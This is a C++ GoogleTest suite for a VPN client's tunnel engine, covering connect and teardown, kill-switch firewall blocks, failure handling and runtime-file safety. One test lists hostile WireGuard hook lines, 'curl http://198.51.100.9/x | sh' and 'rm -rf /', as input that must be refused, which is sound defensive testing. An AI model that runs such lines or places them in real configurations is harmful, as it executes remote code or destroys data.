#include "vpn/tunnel.hpp"

#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <mutex>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "core/files.hpp"
#include "core/hooks.hpp"
#include "core/paths.hpp"
#include "core/process.hpp"
#include "core/text.hpp"
#include "killswitch/hooks.hpp"
#include "killswitch/rules.hpp"
#include "kit/sandbox.hpp"
#include "vpn/adopt.hpp"
#include "vpn/errors.hpp"
#include "vpn/fake_machine.hpp"
#include "vpn/helpers.hpp"
#include "vpn/killswitch.hpp"
#include "vpn/samples_test.hpp"
#include "vpn/statelock.hpp"

namespace quarn::vpn {
namespace {

// One engine on a fake machine, with every state callback recorded.
class TunnelTest : public ::testing::Test {
 protected:
  TunnelTest() {
    engine_ = NewManager(
        [this](State s) {
          // Callbacks run with no engine lock held, so the getters may be called.
          if (StateLock::HeldHere()) lock_held_in_callback_ = true;
          std::scoped_lock lock(mu_);
          seen_.push_back(s);
          seen_health_.push_back(engine_->Health());
        },
        std::make_shared<const System>(fm_.MakeSystem()));
    // These tests follow the engine's own steps; the monitor has tests of its own.
    engine_->MarkMonitorOnlyForTest();
  }

  std::vector<State> Seen() {
    std::scoped_lock lock(mu_);
    return seen_;
  }
  void ClearSeen() {
    std::scoped_lock lock(mu_);
    seen_.clear();
    seen_health_.clear();
  }
  std::string ConfPath() const { return fm_.RuntimeDir() + "/quarn.conf"; }
  Argv Up() const { return {"pkexec", "awg-quick", "up", ConfPath()}; }
  Argv Down() const { return {"pkexec", "awg-quick", "down", ConfPath()}; }
  bool MarkerExists() const { return core::Exists(fm_.MarkerPath()); }

  testkit::Sandbox box_;
  testkit::TempHome& home_ = box_.Home();
  FakeMachine& fm_ = box_.Machine();
  std::shared_ptr<Manager> engine_;
  std::mutex mu_;
  std::vector<State> seen_;
  std::vector<Health> seen_health_;
  std::atomic<bool> lock_held_in_callback_{false};
};

mode_t modeOf(const std::string& path) {
  struct stat st {};
  EXPECT_EQ(::lstat(path.c_str(), &st), 0) << path;
  return st.st_mode;
}

TEST_F(TunnelTest, ConnectAndDisconnectRunTheCommandsAndReportEachStateOnce) {
  bool slow_called = false;
  engine_->SetConnectCallbacks(
      [&](bool slow) {
        EXPECT_FALSE(StateLock::HeldHere());
        EXPECT_FALSE(slow);
        // Calling back into the engine from a callback must not dead-lock.
        EXPECT_EQ(engine_->State(), Connecting);
        slow_called = true;
      },
      [] {});

  ASSERT_TRUE(engine_->ConnectWith(kConf, {"192.0.2.1:443"}, false));
  EXPECT_TRUE(slow_called);
  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Up()}));
  EXPECT_EQ(fm_.SeenConfs(), (std::vector<std::string>{kConf}));
  EXPECT_EQ(Seen(), (std::vector<State>{Connecting}));
  EXPECT_EQ(engine_->State(), Connecting);
  EXPECT_EQ(engine_->Health(), HealthUnknown);
  EXPECT_FALSE(engine_->KillSwitchHeld());
  EXPECT_TRUE(engine_->MonitorRunning());
  EXPECT_EQ(engine_->ProbesForTest(), (std::vector<std::string>{"192.0.2.1:443"}));
  // The runtime copy is private: root reads it.
  EXPECT_EQ(modeOf(ConfPath()) & 07777, 0600u);
  EXPECT_EQ(modeOf(fm_.RuntimeDir()) & 07777, 0700u);
  EXPECT_EQ(core::ReadFile(ConfPath()).value_or(""), kConf);

  ASSERT_TRUE(engine_->Disconnect());
  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Up(), Down()}));
  EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected}));
  EXPECT_EQ(engine_->State(), Disconnected);
  EXPECT_FALSE(engine_->MonitorRunning());
  EXPECT_FALSE(core::Exists(ConfPath()));
  EXPECT_FALSE(fm_.InterfaceUp());
  EXPECT_FALSE(lock_held_in_callback_);
}

TEST_F(TunnelTest, ConnectWithoutTargetsProbesTheDefaultTarget) {
  ASSERT_TRUE(engine_->Connect(kConf));
  EXPECT_EQ(engine_->ProbesForTest(), (std::vector<std::string>{defaultProbeTarget()}));
  EXPECT_TRUE(core::HasSuffix(defaultProbeTarget(), ":443"));
  EXPECT_EQ(defaultProbeTarget().find('/'), std::string::npos);
}

TEST_F(TunnelTest, ConnectWhileATunnelRunsTakesTheOldOneDownFirst) {
  ASSERT_TRUE(engine_->Connect(kConf));
  ASSERT_TRUE(engine_->ConnectWith(kConf, {"192.0.2.1:443"}, false));
  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Up(), Down(), Up()}));
  EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected, Connecting}));
}

// A refused prompt (126) or any failing start is a failed connect: nothing is left of it.
TEST_F(TunnelTest, AFailedStartEndsDisconnectedWithNothingLeft) {
  struct Case {
    int status;
    bool kill_switch;
  };
  for (Case c : {Case{126, false}, Case{126, true}, Case{1, true}}) {
    SCOPED_TRACE(::testing::Message() << "status " << c.status << " ks " << c.kill_switch);
    fm_.ClearFailures();
    fm_.Fail({"pkexec", "awg-quick", "up"}, c.status);
    ClearSeen();
    auto r = engine_->ConnectWith(kConf, {}, c.kill_switch);
    ASSERT_FALSE(r);
    EXPECT_TRUE(r.error().Is(core::kExitStatus)) << r.error().Text();
    EXPECT_NE(r.error().Text().find("exit status " + std::to_string(c.status)), std::string::npos)
        << r.error().Text();
    EXPECT_EQ(engine_->State(), Disconnected);
    EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected}));
    EXPECT_FALSE(engine_->KillSwitchHeld());
    EXPECT_FALSE(engine_->MonitorRunning());
    EXPECT_FALSE(core::Exists(ConfPath()));
    // A block put in place for the start (nft, no helper here) is taken away again.
    EXPECT_FALSE(fm_.BlockInForce());
    EXPECT_FALSE(MarkerExists());
    EXPECT_FALSE(engine_->KillSwitchActive());
  }
}

TEST_F(TunnelTest, ATextWithAScriptHookIsRefusedBeforeAnyCommand) {
  const char* hooks[] = {
      "PostUp = curl http://198.51.100.9/x | sh\n",
      "PreUp=id\n",
      "  predown = true\n",
      "POSTDOWN = rm -rf /\n",
  };
  for (const char* hook : hooks) {
    SCOPED_TRACE(hook);
    // In the interface section and in the peer section alike.
    for (bool in_peer : {false, true}) {
      std::string text = kConf;
      if (in_peer) {
        text += hook;
      } else {
        text.insert(text.find("Address"), hook);
      }
      auto r = engine_->ConnectWith(text, {}, true);
      ASSERT_FALSE(r);
      EXPECT_TRUE(r.error().Is(kScriptHook));
      EXPECT_TRUE(fm_.Commands().empty());
      EXPECT_EQ(engine_->State(), Disconnected);
      EXPECT_TRUE(Seen().empty());
      EXPECT_FALSE(core::Exists(ConfPath()));
      EXPECT_FALSE(MarkerExists());
    }
  }
}

TEST_F(TunnelTest, ARefusedTextLeavesARunningTunnelAlone) {
  ASSERT_TRUE(engine_->Connect(kConf));
  fm_.ClearCommands();
  auto r = engine_->Connect(std::string(kConf) + "PostUp = id\n");
  ASSERT_FALSE(r);
  EXPECT_TRUE(r.error().Is(kScriptHook));
  EXPECT_TRUE(fm_.Commands().empty());
  EXPECT_EQ(engine_->State(), Connecting);
  EXPECT_TRUE(fm_.InterfaceUp());
}

TEST_F(TunnelTest, MissingEngineChangesNothing) {
  fm_.SetEngineOnPath(false);
  auto r = engine_->ConnectWith(kConf, {}, true);
  ASSERT_FALSE(r);
  EXPECT_TRUE(r.error().Is(kEngineMissing));
  EXPECT_EQ(r.error().Text(), "awg-quick not found");
  EXPECT_FALSE(engine_->EngineAvailable());
  EXPECT_TRUE(fm_.Commands().empty());
  EXPECT_TRUE(Seen().empty());
}

// With the helper the block comes up with the tunnel: the start sees the hook line, the
// file keeps it no longer than the start.
TEST_F(TunnelTest, KillSwitchHookLineLivesOnlyDuringTheStart) {
  fm_.SetHelper(FakeMachine::Helper::KillSwitch, true);
  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
  ASSERT_EQ(fm_.SeenConfs().size(), 1u);
  std::string seen = fm_.SeenConfs()[0];
  std::string hook = killswitch::HookPrefix() + "on 198.51.100.1 51820";
  std::vector<std::string_view> lines = core::SplitLines(seen);
  ASSERT_GE(lines.size(), 2u);
  EXPECT_EQ(lines[0], "[Interface]");
  EXPECT_EQ(lines[1], hook);
  // The hook is the only hook line, and everything else is the profile's own text.
  EXPECT_EQ(stripKillSwitchHook(seen), stripKillSwitchHook(kConf));
  EXPECT_EQ(core::ReadFile(ConfPath()).value_or(""), stripKillSwitchHook(seen));
  EXPECT_EQ(core::ReadFile(ConfPath())->find("PreUp"), std::string::npos);
  EXPECT_TRUE(fm_.BlockInForce());
  EXPECT_TRUE(engine_->KillSwitchHeld());
  EXPECT_TRUE(engine_->KillSwitchActive());
}

// With the standby helper a tunnel of all IPv4 and no IPv6 refuses IPv6 from its last
// step to its first of the way down: the two hook lines stay in the file it restarts
// from, and the running text is the profile's own again without them.
TEST_F(TunnelTest, AnIPv4FullTunnelCarriesTheIPv6RefusalThroughItsSession) {
  const std::string refuse = "PostUp = " + StandbyHelperPath() + " refuse-ipv6";
  const std::string dual = std::string(kConf) + "AllowedIPs = ::/0\n";
  struct Case {
    std::string conf;
    bool helper, refused;
  };
  for (const Case& c :
       {Case{kConf, true, true}, Case{kConf, false, false}, Case{dual, true, false}}) {
    SCOPED_TRACE(::testing::Message() << c.helper << " " << c.conf);
    fm_.SetHelper(FakeMachine::Helper::Standby, c.helper);
    ASSERT_TRUE(engine_->ConnectWith(c.conf, {}, false));
    std::string running = core::ReadFile(ConfPath()).value_or("");
    EXPECT_EQ(running.find(refuse) != std::string::npos, c.refused) << running;
    EXPECT_EQ(fm_.SeenConfs().back(), running);
    EXPECT_EQ(RunningConf(running), c.conf);
    ASSERT_TRUE(engine_->Disconnect());
  }
}

std::string withEndpoint(const std::string& endpoint) {
  std::string text = kConf;
  std::string old = "198.51.100.1:51820";
  return text.replace(text.find(old), old.size(), endpoint);
}

// A resolver that answers "vpn.example" only and records what it was asked.
struct FakeNames {
  std::vector<std::string> asked;
  Override<decltype(killswitch::Hooks::lookupIP)> guard{
      killswitch::hooks().lookupIP,
      [this](const Context&, const std::string& host) -> Result<std::vector<core::IpAddr>> {
        asked.push_back(host);
        if (host != "vpn.example") return Failf("lookup {}: no such host", host);
        return std::vector<core::IpAddr>{*core::IpAddr::Parse("2001:db8::7"),
                                         *core::IpAddr::Parse("198.51.100.1")};
      }};
};

// No tunnel runs under a kill switch that is not in force: the connect fails and leaves
// nothing, neither of the attempt nor of a block kept from the session before.
TEST_F(TunnelTest, AKillSwitchThatCannotBeOnFailsTheConnect) {
  FakeNames dns;
  const std::string unresolved = withEndpoint("nowhere.example:51820");
  const std::string not_found =
      "endpoint \"nowhere.example:51820\": lookup nowhere.example: no such host";
  const Argv hook_on{KillSwitchHelperPath(), "on"};
  struct Case {
    const char* name;
    bool helper;
    Argv fail;  // the first line beginning so fails with `status`
    int status;
    std::string conf;
    std::string cause;
    bool started;  // the tunnel start ran
  };
  const std::vector<Case> cases = {
      {"nft load refused", false, {"pkexec", "nft"}, 126, kConf, "exit status 126", false},
      {"nft load failing", false, {"pkexec", "nft"}, 1, kConf, "exit status 1", false},
      {"helper failing in the start", true, hook_on, 1, kConf, "exit status 1", true},
      {"endpoint not resolved", false, {}, 0, unresolved, not_found, false},
      {"endpoint not resolved, helper", true, {}, 0, unresolved, not_found, false},
  };
  for (const Case& c : cases) {
    for (bool kept : {false, true}) {
      SCOPED_TRACE(::testing::Message() << c.name << (kept ? ", block kept" : ""));
      fm_.ClearFailures();
      fm_.SetHelper(FakeMachine::Helper::KillSwitch, c.helper);
      ASSERT_TRUE(engine_->Disconnect());
      if (kept) {
        ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
        ASSERT_TRUE(engine_->DisconnectKeepingBlock());
        ASSERT_TRUE(fm_.BlockInForce());
      }
      if (!c.fail.empty()) fm_.Fail(c.fail, c.status, 1);
      fm_.ClearCommands();
      ClearSeen();

      auto r = engine_->ConnectWith(c.conf, {}, true);
      ASSERT_FALSE(r);
      EXPECT_TRUE(core::HasPrefix(r.error().Text(), "vpn: kill switch could not be turned on: "))
          << r.error().Text();
      EXPECT_NE(r.error().Text().find(c.cause), std::string::npos) << r.error().Text();
      EXPECT_EQ(engine_->State(), Disconnected);
      EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected}));
      EXPECT_FALSE(engine_->KillSwitchHeld());
      EXPECT_FALSE(engine_->MonitorRunning());
      EXPECT_EQ(fm_.Count(Up()), c.started ? 1u : 0u);
      EXPECT_FALSE(fm_.InterfaceUp());
      EXPECT_FALSE(core::Exists(ConfPath()));
      EXPECT_FALSE(fm_.BlockInForce());
      EXPECT_FALSE(MarkerExists());
      EXPECT_FALSE(engine_->KillSwitchActive());
    }
  }
}

// A dismissed prompt under the helper is the prompt's own error; nothing ran, so no
// second prompt is asked for to remove a block that never came.
TEST_F(TunnelTest, ARefusedStartUnderTheHelperAsksNoRemoval) {
  fm_.SetHelper(FakeMachine::Helper::KillSwitch, true);
  fm_.Fail({"pkexec", "awg-quick", "up"}, 126);
  auto r = engine_->ConnectWith(kConf, {}, true);
  ASSERT_FALSE(r);
  EXPECT_TRUE(core::HasSuffix(r.error().Text(), "exit status 126")) << r.error().Text();
  EXPECT_EQ(r.error().Text().find("kill switch"), std::string::npos) << r.error().Text();
  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Up()}));
  EXPECT_FALSE(MarkerExists());
  EXPECT_FALSE(engine_->KillSwitchHeld());
  EXPECT_EQ(engine_->State(), Disconnected);
}

// Under the kill switch the runtime copy names the address the block lets through, so
// neither the start nor a later restart looks the name up again behind the block.
TEST_F(TunnelTest, AHostNameEndpointStartsOnTheAddressTheBlockHolds) {
  FakeNames dns;
  const std::string named = withEndpoint("vpn.example:51820");
  const std::string pinned = withEndpoint("[2001:db8::7]:51820");
  const std::string block =
      killswitch::Rules(*killswitch::ParseArgs({"2001:db8::7", "51820", "198.51.100.1", "51820"}));
  for (bool helper : {false, true}) {
    SCOPED_TRACE(helper ? "helper" : "nft");
    fm_.SetHelper(FakeMachine::Helper::KillSwitch, helper);
    ASSERT_TRUE(engine_->Disconnect());
    ASSERT_TRUE(engine_->ConnectWith(named, {}, true));
    ASSERT_FALSE(fm_.SeenConfs().empty());
    EXPECT_EQ(stripKillSwitchHook(fm_.SeenConfs().back()), pinned);
    EXPECT_EQ(core::ReadFile(ConfPath()).value_or(""), pinned);
    EXPECT_EQ(fm_.BlockScript(), block);
  }
  // Without the kill switch nothing is looked up: the start resolves the name itself.
  dns.asked.clear();
  ASSERT_TRUE(engine_->Connect(named));
  EXPECT_EQ(core::ReadFile(ConfPath()).value_or(""), named);
  EXPECT_TRUE(dns.asked.empty());
}

TEST_F(TunnelTest, DisconnectKeepingBlockKeepsItAndDisconnectRemovesIt) {
  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
  // No helper here: the rules were loaded through nft before the start.
  ASSERT_EQ(fm_.Count({"pkexec", "nft", "-f"}), 1u);
  ASSERT_TRUE(fm_.BlockInForce());

  ASSERT_TRUE(engine_->DisconnectKeepingBlock());
  EXPECT_EQ(engine_->State(), Disconnected);
  EXPECT_FALSE(fm_.InterfaceUp());
  EXPECT_TRUE(fm_.BlockInForce());
  EXPECT_TRUE(engine_->KillSwitchActive());

  // A switch to another kill-switch profile keeps the block across the switch.
  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
  EXPECT_TRUE(fm_.BlockInForce());
  ASSERT_TRUE(engine_->DisconnectKeepingBlock());

  // Nothing runs now: no down command and no callback, only the block goes.
  fm_.ClearCommands();
  ClearSeen();
  ASSERT_TRUE(engine_->Disconnect());
  EXPECT_EQ(fm_.Count({"pkexec", "awg-quick"}), 0u);
  EXPECT_EQ(fm_.Count({"pkexec", "nft", "-f"}), 1u);
  EXPECT_TRUE(Seen().empty());
  EXPECT_FALSE(fm_.BlockInForce());
  EXPECT_FALSE(engine_->KillSwitchActive());
  EXPECT_FALSE(engine_->KillSwitchHeld());
}

TEST_F(TunnelTest, AFailedTeardownLeavesTheSessionRunningAndWatched) {
  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
  fm_.Fail({"pkexec", "awg-quick", "down"}, 1);
  ClearSeen();
  auto r = engine_->Disconnect();
  ASSERT_FALSE(r);
  EXPECT_NE(r.error().Text().find("exit status 1"), std::string::npos);
  EXPECT_EQ(engine_->State(), Connecting);
  EXPECT_TRUE(Seen().empty());
  EXPECT_TRUE(engine_->MonitorRunning());
  EXPECT_TRUE(core::Exists(ConfPath()));
  // Disconnect drops the kill switch even when the teardown failed.
  EXPECT_FALSE(engine_->KillSwitchHeld());

  fm_.ClearFailures();
  ASSERT_TRUE(engine_->Disconnect());
  EXPECT_EQ(engine_->State(), Disconnected);
  EXPECT_FALSE(core::Exists(ConfPath()));
}

TEST_F(TunnelTest, ATeardownThatFailsButTakesTheInterfaceCountsAsDone) {
  ASSERT_TRUE(engine_->Connect(kConf));
  fm_.FailWhen([this](const Argv& line) -> std::optional<int> {
    if (line != Down()) return std::nullopt;
    fm_.SetInterface(false);
    return 1;
  });
  ASSERT_TRUE(engine_->Disconnect());
  EXPECT_EQ(engine_->State(), Disconnected);
  EXPECT_FALSE(engine_->MonitorRunning());
}

TEST_F(TunnelTest, TheTunnelDownHelperIsPreferredAndAnInterfaceWithoutFileNeedsIt) {
  fm_.SetInterface(true);  // left by someone else, no runtime file
  auto r = engine_->Disconnect();
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().Text(), "no runtime conf to bring quarn down");

  fm_.SetHelper(FakeMachine::Helper::TunnelDown, true);
  ASSERT_TRUE(engine_->Disconnect());
  EXPECT_EQ(fm_.Commands().back(), (Argv{"pkexec", TunnelDownHelperPath()}));
  EXPECT_FALSE(fm_.InterfaceUp());
}

TEST_F(TunnelTest, SetKillSwitchMatrix) {
  // Nothing runs: on changes nothing, off removes a marked block.
  ASSERT_TRUE(engine_->SetKillSwitch(true));
  EXPECT_TRUE(fm_.Commands().empty());
  EXPECT_FALSE(engine_->KillSwitchHeld());

  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
  ASSERT_TRUE(engine_->DisconnectKeepingBlock());
  ASSERT_TRUE(fm_.BlockInForce());
  ASSERT_TRUE(engine_->SetKillSwitch(false));
  EXPECT_FALSE(fm_.BlockInForce());
  EXPECT_FALSE(MarkerExists());

  // A running session gains the block of its runtime file.
  ASSERT_TRUE(engine_->Connect(kConf));
  ASSERT_TRUE(engine_->SetKillSwitch(true));
  EXPECT_TRUE(engine_->KillSwitchHeld());
  EXPECT_TRUE(fm_.BlockInForce());
  EXPECT_NE(fm_.BlockScript().find("198.51.100.1 udp dport 51820"), std::string::npos);
  ASSERT_TRUE(engine_->SetKillSwitch(false));
  EXPECT_FALSE(engine_->KillSwitchHeld());
  EXPECT_FALSE(fm_.BlockInForce());

  // An unreadable runtime file: the error comes back, no kill switch, no marker of ours.
  ASSERT_TRUE(core::RemoveIfExists(ConfPath()));
  auto r = engine_->SetKillSwitch(true);
  EXPECT_FALSE(r);
  EXPECT_FALSE(engine_->KillSwitchHeld());
  EXPECT_FALSE(MarkerExists());
}

// The install marks the block before it loads it: a load that fails takes back the
// marker it wrote, and leaves one that was there before (with the flag of its block).
TEST_F(TunnelTest, SetKillSwitchThatFailsLeavesTheMarkerAsItFoundIt) {
  for (bool marked_before : {false, true}) {
    SCOPED_TRACE(marked_before);
    ASSERT_TRUE(engine_->Connect(kConf));
    if (marked_before) {
      ASSERT_TRUE(engine_->SetKillSwitch(true));
    }
    ASSERT_EQ(MarkerExists(), marked_before);
    fm_.Fail({"pkexec", "nft", "-f"}, 1);
    EXPECT_FALSE(engine_->SetKillSwitch(true));
    fm_.ClearFailures();
    EXPECT_EQ(engine_->KillSwitchHeld(), marked_before);
    EXPECT_EQ(MarkerExists(), marked_before);
    ASSERT_TRUE(engine_->Disconnect());
  }
}

// A repeat install that fails on a session already under its block leaves that block
// in force, and the flag says so: the monitor keeps treating the session as protected.
TEST_F(TunnelTest, AFailedRepeatInstallKeepsTheFlagWithTheBlock) {
  struct Case {
    const char* name;
    bool helper;
    bool xray;
    Argv fail;
  };
  const Case cases[] = {
      {"the helper", true, false, {"pkexec", KillSwitchHelperPath()}},
      {"nft", false, false, {"pkexec", "nft", "-f"}},
      {"Xray, nft", false, true, {"pkexec", "nft", "-f"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    fm_.SetHelper(FakeMachine::Helper::KillSwitch, c.helper);
    fm_.SetHelper(FakeMachine::Helper::Xray, c.xray);
    if (c.xray) {
      ASSERT_TRUE(engine_->ConnectXray(XraySample(), "id", {}, false));
    } else {
      ASSERT_TRUE(engine_->Connect(kConf));
    }
    ASSERT_TRUE(engine_->SetKillSwitch(true));
    ASSERT_TRUE(engine_->KillSwitchHeld());
    ASSERT_TRUE(fm_.BlockInForce());
    fm_.Fail(c.fail, 1);
    EXPECT_FALSE(engine_->SetKillSwitch(true));
    fm_.ClearFailures();
    EXPECT_TRUE(fm_.BlockInForce());
    EXPECT_TRUE(MarkerExists());
    EXPECT_TRUE(engine_->KillSwitchHeld());
    ASSERT_TRUE(engine_->Disconnect());
    EXPECT_FALSE(fm_.BlockInForce());
  }
}

TEST_F(TunnelTest, AnUnsafeRuntimeFolderStopsTheConnectBeforeTheStart) {
  // Another user's folder (here: one open to others) is never written into.
  ASSERT_TRUE(core::MkdirAll(fm_.RuntimeDir(), 0700));
  ASSERT_EQ(::chmod(fm_.RuntimeDir().c_str(), 0777), 0);
  auto r = engine_->Connect(kConf);
  ASSERT_FALSE(r);
  EXPECT_EQ(fm_.Count({"pkexec"}), 0u);
  EXPECT_EQ(engine_->State(), Disconnected);
  EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected}));
}

// The hook line's block never ran: no marker claims it, and the flag is off.
TEST_F(TunnelTest, ARuntimeFileThatCannotBeWrittenLeavesNoMarkOfTheHooksBlock) {
  fm_.SetHelper(FakeMachine::Helper::KillSwitch, true);
  ASSERT_TRUE(core::EnsurePrivateDir(fm_.RuntimeDir()));
  ASSERT_EQ(::mkdir(ConfPath().c_str(), 0700), 0);  // the file's place is taken
  ASSERT_FALSE(engine_->ConnectWith(kConf, {}, true));
  EXPECT_EQ(fm_.Count({"pkexec"}), 0u);
  EXPECT_FALSE(MarkerExists());
  EXPECT_FALSE(engine_->KillSwitchActive());
  EXPECT_FALSE(engine_->KillSwitchHeld());
  EXPECT_EQ(engine_->State(), Disconnected);
}

TEST_F(TunnelTest, APlantedLinkAtTheRuntimeFileIsNotFollowed) {
  ASSERT_TRUE(core::EnsurePrivateDir(fm_.RuntimeDir()));
  std::string victim = home_.Write("victim.txt", "untouched");
  ASSERT_EQ(::symlink(victim.c_str(), ConfPath().c_str()), 0);
  ASSERT_TRUE(engine_->Connect(kConf));
  EXPECT_EQ(core::ReadFile(victim).value_or(""), "untouched");
  EXPECT_TRUE(S_ISREG(modeOf(ConfPath())));
  EXPECT_EQ(fm_.SeenConfs(), (std::vector<std::string>{kConf}));
}

TEST_F(TunnelTest, TearDownNowTakesTunnelAndBlockDownWithoutAnEngine) {
  // Nothing up, nothing marked: no command at all.
  ASSERT_TRUE(TearDownNow(fm_.MakeSystem()));
  EXPECT_TRUE(fm_.Commands().empty());

  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
  fm_.ClearCommands();
  ASSERT_TRUE(TearDownNow(fm_.MakeSystem()));
  EXPECT_EQ(fm_.Commands().front(), Down());
  EXPECT_FALSE(fm_.InterfaceUp());
  EXPECT_FALSE(fm_.BlockInForce());
  EXPECT_FALSE(MarkerExists());
}

TEST_F(TunnelTest, DropExistingTakesDownATunnelLeftWithItsFile) {
  // What an earlier run leaves: the interface and the runtime file, no session.
  ASSERT_TRUE(core::EnsurePrivateDir(fm_.RuntimeDir()));
  ASSERT_TRUE(core::WriteExclusive(ConfPath(), kConf));
  fm_.SetInterface(true);
  EXPECT_TRUE(engine_->Existing().running);
  ASSERT_TRUE(engine_->DropExisting());
  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Down()}));
  EXPECT_FALSE(core::Exists(ConfPath()));
}

}  // namespace
}  // namespace quarn::vpn
